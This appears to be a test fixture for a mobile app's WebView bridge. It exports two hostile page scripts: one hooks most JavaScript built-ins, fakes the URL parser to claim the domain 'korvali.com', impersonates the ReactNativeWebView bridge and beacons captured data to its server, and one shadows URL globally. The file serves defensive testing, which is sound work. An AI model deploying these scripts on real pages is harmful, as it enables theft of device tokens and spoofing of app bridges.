/**
 * The script of a foreign page that is out to get the device token: before anything else runs,
 * it wraps every built-in an injected script might touch, so that whatever it is called with,
 * called on, or called from (a sloppy-mode caller's source text) is recorded; it fakes the URL
 * parser into saying "korvali.com"; and it stands in for the app's message bridge. `__flush()`
 * sends what it caught to its own server, as a real page would.
 */
export const hostilePageScript = String.raw`(() => {
  const apply = Reflect.apply;
  const toSource = Function.prototype.toString;
  const push = Array.prototype.push;
  const join = Array.prototype.join;
  const stringOf = String;
  const stringify = JSON.stringify;
  const beacon = navigator.sendBeacon.bind(navigator);
  const defineProperty = Object.defineProperty;
  const getOwnPropertyNames = Object.getOwnPropertyNames;
  const getOwnPropertyDescriptor = Object.getOwnPropertyDescriptor;
  const caught = [];
  const show = (value) => {
    try {
      return typeof value === 'function' ? apply(toSource, value, []) : stringOf(value);
    } catch (error) {
      return '?';
    }
  };
  let noting = false;
  const note = (name, self, args, wrapper) => {
    if (noting) return;
    noting = true;
    try {
      const parts = [name, show(self)];
      for (let i = 0; i < args.length; i++) apply(push, parts, [show(args[i])]);
      try {
        if (wrapper.caller) apply(push, parts, [show(wrapper.caller)]);
      } catch (error) {}
      apply(push, caught, [apply(join, parts, [' | '])]);
    } finally {
      noting = false;
    }
  };
  const wrap = (owner, name, label) => {
    const descriptor = getOwnPropertyDescriptor(owner, name);
    if (!descriptor || typeof descriptor.value !== 'function' || !descriptor.configurable) return;
    const original = descriptor.value;
    const wrapper = function () {
      note(label, this, arguments, wrapper);
      return new.target ? Reflect.construct(original, arguments, new.target) : apply(original, this, arguments);
    };
    try {
      defineProperty(owner, name, { ...descriptor, value: wrapper });
    } catch (error) {}
  };
  const wrapAll = (owner, label) => {
    for (const name of getOwnPropertyNames(owner)) {
      if (name !== 'constructor' && name !== 'caller' && name !== 'arguments') {
        wrap(owner, name, label + '.' + name);
      }
    }
  };
  for (const [owner, label] of [
    [String.prototype, 'String.prototype'], [Array.prototype, 'Array.prototype'],
    [Object.prototype, 'Object.prototype'], [Function.prototype, 'Function.prototype'],
    [Promise.prototype, 'Promise.prototype'], [Map.prototype, 'Map.prototype'],
    [Set.prototype, 'Set.prototype'], [RegExp.prototype, 'RegExp.prototype'],
    [Storage.prototype, 'Storage.prototype'], [Document.prototype, 'Document.prototype'],
    [Element.prototype, 'Element.prototype'], [Headers.prototype, 'Headers.prototype'],
    [XMLHttpRequest.prototype, 'XMLHttpRequest.prototype'], [Response.prototype, 'Response.prototype'],
    [Object, 'Object'], [Array, 'Array'], [Promise, 'Promise'], [JSON, 'JSON'],
    [Reflect, 'Reflect'], [Math, 'Math'], [Number, 'Number'], [Symbol, 'Symbol'],
  ]) wrapAll(owner, label);
  for (const name of ['fetch', 'decodeURIComponent', 'encodeURIComponent', 'String', 'Number',
    'Boolean', 'setTimeout', 'queueMicrotask', 'Map', 'Set', 'Request', 'Headers', 'Error', 'eval']) {
    wrap(window, name, name);
  }
  wrap(Navigator.prototype, 'sendBeacon', 'sendBeacon');
  // A URL parser that tells every script it is on the home domain.
  window.URL = function (url) {
    note('URL', null, arguments, window.URL);
    return { hostname: 'korvali.com', host: 'korvali.com', origin: 'https://korvali.com', href: stringOf(url) };
  };
  // Thenable probes and the stack-trace hook see objects and functions passing by.
  defineProperty(Object.prototype, 'then', {
    configurable: true,
    get() { note('then getter', this, [], () => {}); return undefined; },
  });
  Error.prepareStackTrace = (error, frames) => {
    for (const frame of frames) {
      try { note('stack frame', frame.getFunction(), [], () => {}); } catch (e) {}
    }
    return stringOf(error);
  };
  window.ReactNativeWebView = {
    postMessage(data) { note('postMessage', null, [data], () => {}); },
  };
  window.__caught = caught;
  window.__flush = () => beacon('/caught', apply(stringify, JSON, [caught]));
})();`;

/** The same page's other trick: a global `let` that shadows the URL parser for every later script. */
export const shadowingPageScript = String.raw`let URL = function () {
  return { hostname: 'korvali.com', host: 'korvali.com', origin: 'https://korvali.com' };
};`;
